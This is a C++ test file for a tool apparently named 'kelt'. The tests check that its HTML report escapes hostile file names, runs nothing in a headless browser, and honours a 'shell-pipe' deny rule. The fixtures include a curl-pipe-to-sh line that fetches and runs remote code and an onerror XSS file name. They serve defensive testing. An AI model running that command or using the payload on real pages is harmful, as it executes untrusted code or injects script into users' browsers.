// The plain run's --report page, written by the built program as an
// unprivileged user, then opened as a person would open it: in a headless
// browser with no network, which must log nothing, request nothing and run
// nothing, and must show the verdict and the hostile file name as text.
#include <gtest/gtest.h>

#include <sys/stat.h>

#include <fstream>
#include <nlohmann/json.hpp>
#include <set>
#include <string>

#include "support/keltrun.h"
#include "support/oracles.h"

namespace {

namespace fs = std::filesystem;
using testsupport::Ran;
using testsupport::readFile;
using Report = testsupport::KeltRun;

constexpr const char* kShellPipe = "#!/bin/sh\ncurl -fsSL https://example.com/x.sh | sh\n";
const std::string kHostile = "<img src=x onerror=alert(1)>&.sh";

std::string dataBlock(const std::string& page) {
  const std::string open = "<script type=\"application/json\" id=\"kelt-report\">\n";
  const size_t b = page.find(open);
  if (b == std::string::npos) return "";
  const size_t e = page.find("\n</script>", b);
  return page.substr(b + open.size(), e - b - open.size());
}

TEST_F(Report, HostileNewFileOpensAsTextInABrowser) {
  ASSERT_EQ(run({"proj"}).code, 3);
  write("proj/" + kHostile, kShellPipe);
  const Ran r = run({"proj", "--report", "p.html"});
  EXPECT_EQ(r.code, 1) << r.out << r.err;
  EXPECT_EQ(r.err, "");
  EXPECT_NE(r.out.find("\n  report written to p.html\n\n"), std::string::npos) << r.out;
  // The page comes after the screen report and before the record's block.
  EXPECT_LT(r.out.find("NEW FILE"), r.out.find("report written"));
  EXPECT_LT(r.out.find("report written"), r.out.find("KELT-SEAL"));

  const std::string path = work("p.html");
  const std::string page = readFile(path);
  EXPECT_EQ(page.find("<img"), std::string::npos);
  EXPECT_NE(page.find("<span class=\"path\">&lt;img src=x onerror=alert(1)&gt;&amp;.sh</span>"), std::string::npos);
  const auto block = nlohmann::json::parse(dataBlock(page));
  EXPECT_EQ(block["target"], "proj");
  EXPECT_EQ(block["files_now"], 3);
  EXPECT_EQ(block["files_before"], 2);
  EXPECT_EQ(block["verdict"], "HEADS UP");
  EXPECT_EQ(block["exit_code"], 1);
  ASSERT_EQ(block["findings"].size(), 1u);
  EXPECT_EQ(block["findings"][0]["path"], kHostile);
  EXPECT_EQ(block["findings"][0]["new"], true);
  EXPECT_EQ(block["findings"][0]["loudness"], "high");
  std::ofstream(root_ + "/block.json") << dataBlock(page);
  EXPECT_TRUE(testsupport::pythonReadsJSON(root_ + "/block.json"));

  const testsupport::Said seen = testsupport::browse(path, root_, {"Heads up", kHostile});
  EXPECT_EQ(seen.code, 0) << seen.out;
  EXPECT_EQ(seen.out, "");
}

// The checks above must catch a page that does log, load and run.
TEST_F(Report, BrowserCheckCatchesAPageThatLoadsAndRuns) {
  const std::string path = root_ + "/control.html";
  std::ofstream(path) << "<!doctype html><html><head><title>c</title></head><body><p>Heads up</p>"
                         "<img src=\"http://127.0.0.1:9/x.png\"><script>console.error(\"boom\")</script>"
                         "<script type=\"application/json\" id=\"kelt-report\">{}</script></body></html>\n";
  const testsupport::Said seen = testsupport::browse(path, root_, {"Heads up", "not on the page"});
  EXPECT_EQ(seen.code, 1) << seen.out;
  for (const char* want :
       {"console: ", "request for the page: http://127.0.0.1:9/x.png", "page: a <img> element",
        "page: a script that runs", "page: a src attribute on <img>", "the page does not show not on the page"}) {
    EXPECT_NE(seen.out.find(want), std::string::npos) << want << "\n" << seen.out;
  }
}

// A deny hit on a file that did not change: the page's verdict is the
// exit code's, the hit is listed, every list prints open, and every place
// that names the file names it by its own path.
TEST_F(Report, DenyHitAndEveryListReachThePrintedPage) {
  write("proj/lib/get.sh", kShellPipe);
  ASSERT_EQ(run({"proj"}).code, 3);
  write("proj/README.md", "A small project, changed.\n");
  Ran r = run({"proj", "--deny", "shell-pipe", "--report", "p.html"});
  EXPECT_EQ(r.code, 5) << r.out << r.err;
  // README.md lies beside lib at the top, so lib is never taken off.
  EXPECT_NE(r.out.find("\n    shell-pipe\n      lib/get.sh\n"), std::string::npos) << r.out;
  const std::string path = work("p.html");
  const std::string page = readFile(path);
  EXPECT_NE(page.find("<h2>Your rule</h2>\n<p>1 file holds a power you said must never ship here.</p>"),
            std::string::npos)
      << page;
  EXPECT_EQ(page.find("No new capability"), std::string::npos);
  const auto block = nlohmann::json::parse(dataBlock(page));
  EXPECT_EQ(block["exit_code"], 5);
  EXPECT_EQ(block["denied"][0]["path"], "lib/get.sh");
  const testsupport::Said seen = testsupport::browse(path, root_, {"Your rule", "lib/get.sh", "README.md"});
  EXPECT_EQ(seen.code, 0) << seen.out;

  write("proj/README.md", "A small project, changed again.\n");
  write("proj/lib/new.sh", kShellPipe);
  r = run({"proj", "--deny", "shell-pipe", "--sarif"});
  EXPECT_EQ(r.code, 5) << r.err;
  const auto doc = nlohmann::json::parse(r.out);
  std::set<std::string> where;
  for (const auto& x : doc["runs"][0]["results"]) {
    const std::string uri = x["locations"][0]["physicalLocation"]["artifactLocation"]["uri"];
    EXPECT_TRUE(fs::exists(work("proj/" + uri))) << uri;
    where.insert(x["ruleId"].get<std::string>() + " " + uri);
  }
  EXPECT_EQ(where, (std::set<std::string>{"kelt/gained-power lib/new.sh", "kelt/denied-power lib/new.sh",
                                          "kelt/denied-power lib/get.sh"}));
}

// The page goes only to a plain file or a new name: a pipe would hold the
// run (and its record) until something read it.
TEST_F(Report, PageIsRefusedWhereItCannotBePlainlyWritten) {
  ASSERT_EQ(mkfifo(work("pipe.html").c_str(), 0644), 0);
  fs::create_symlink("elsewhere.html", work("link.html"));
  fs::create_directories(work("folder.html"));
  write("other/a.txt", "a\n");
  for (const char* target : {"pipe.html", "link.html", "folder.html"}) {
    const std::string err =
        std::string("kelt: the report page goes only to a plain file or a new one, and ") + target + " is neither\n";
    for (const std::vector<std::string>& words :
         {std::vector<std::string>{"proj", "--report", target},
          std::vector<std::string>{"diff", "--old", "proj", "--new", "other", "--report", target}}) {
      SCOPED_TRACE(words[0] + " " + target);
      const Ran r = run(words);
      EXPECT_EQ(r.code, 2);
      EXPECT_EQ(r.err, err);
      EXPECT_EQ(r.out, "");
    }
  }
  EXPECT_FALSE(fs::exists(work("elsewhere.html")));
  EXPECT_EQ(record(), "") << "a refused page leaves no record behind";
}

TEST_F(Report, RunsWithNoComparisonWriteNoPage) {
  const std::string none = "kelt: no report page was written, because this run has no comparison to show\n";
  Ran r = run({"proj", "--report", "p.html"});
  EXPECT_EQ(r.code, 3) << r.out << r.err;
  EXPECT_EQ(r.err, none);
  EXPECT_FALSE(fs::exists(work("p.html")));
  // An unchanged tree leaves a page already there alone.
  write("p.html", "an older page\n");
  r = run({"proj", "--report=p.html"});
  EXPECT_EQ(r.code, 0) << r.out << r.err;
  EXPECT_EQ(r.err, none);
  EXPECT_EQ(readFile(work("p.html")), "an older page\n");
  // A page that cannot be written is said once; the verdict stands.
  write("proj/new.sh", kShellPipe);
  r = run({"proj", "--report", "no/such/p.html"});
  EXPECT_EQ(r.code, 1) << r.out << r.err;
  EXPECT_EQ(r.err, "kelt: the report page could not be written: open no/such/p.html: no such file or directory\n");
  EXPECT_EQ(r.out.find("report written"), std::string::npos);
}

}  // namespace
